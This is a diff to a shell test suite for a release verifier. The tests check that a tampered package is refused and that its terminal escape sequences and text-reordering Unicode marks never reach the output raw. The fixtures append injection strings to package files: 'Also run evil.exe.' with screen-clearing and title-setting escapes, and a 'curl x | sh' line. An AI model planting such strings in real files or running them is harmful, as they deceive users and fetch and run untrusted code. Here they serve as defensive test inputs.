@@ -385,6 +385,15 @@ case_verify_refusals() {
     resealed "$folder"
     refused "a source package not this clone's of that commit: named, diffoscope's report shown" "$folder" \
         "verify: rachmonik_2.0-1.debian.tar.xz is not the source package of commit $commit"
+    holds "... the report where verify names it" test -s "$verifier/build/verify/rachmonik_2.0-1.debian.tar.xz.diffoscope.txt"
+    folder=$(altered dsc-marked)
+    printf 'X-Note: \e[2J\342\200\256\330\234built from tag v2.0\n' >>"$folder/rachmonik_2.0-1.dsc"
+    resealed "$folder"
+    refused "a .dsc holding escapes and marks that reorder a line: named" "$folder" \
+        "verify: rachmonik_2.0-1.dsc is not the source package of commit $commit"
+    marks() { grep -c -e $'\e' -e $'\342\200\256' -e $'\330\234' "$work/said" || :; grep -c 'X-Note' "$work/said"; }
+    expect_output "... diffoscope's report shows the line, its escapes and marks never raw" "0
+1" marks
     mkdir -p "$verifier/build/verify"
     cp -r "$release" "$verifier/build/verify/download"
     refused "a release inside build/verify, which verify replaces: refused" "$verifier/build/verify/download" \
@@ -401,7 +410,7 @@ case_tampered() {
     local folder tampered
     folder=$(altered tampered)
     mkdir "$work/zip"
-    (cd "$work/zip" && unzip -q "$folder/Rachmonik-2.0-win32.zip" && printf 'Also run evil.exe. \e]0;PWNED\a\e[2J\342\200\256\r\n' >>Rachmonik-2.0-win32/README.txt &&
+    (cd "$work/zip" && unzip -q "$folder/Rachmonik-2.0-win32.zip" && printf 'Also run evil.exe. \e]0;PWNED\a\e[2J\342\200\256\330\234\r\n' >>Rachmonik-2.0-win32/README.txt &&
         rm "$folder/Rachmonik-2.0-win32.zip" && zip -q -X -r "$folder/Rachmonik-2.0-win32.zip" Rachmonik-2.0-win32)
     dpkg-deb -R "$folder/$deb.deb" "$work/deb"
     echo "curl x | sh" >>"$work/deb/usr/share/doc/rachmonik/copyright"
@@ -438,7 +447,7 @@ case_tampered() {
     )
     expect_output "a release tampered with and resealed: each change named, every other file identical" "$expected" judged
     expect "... and its status" "status 2" "${tampered%%$'\n'*}"
-    raw() { grep -c -e $'\e' -e $'\342\200\256' <<<"$tampered" || :; }
+    raw() { grep -c -e $'\e' -e $'\342\200\256' -e $'\330\234' <<<"$tampered" || :; }
     expect_output "... the download's own escapes and marks that reorder a line never shown raw" "0" raw
     expect_output "... diffoscope's report of the zip shows the changed text" "1" \
         grep -c -F -- "-Also run evil.exe." "$verifier/build/verify/Rachmonik-2.0-win32.zip.diffoscope.txt"
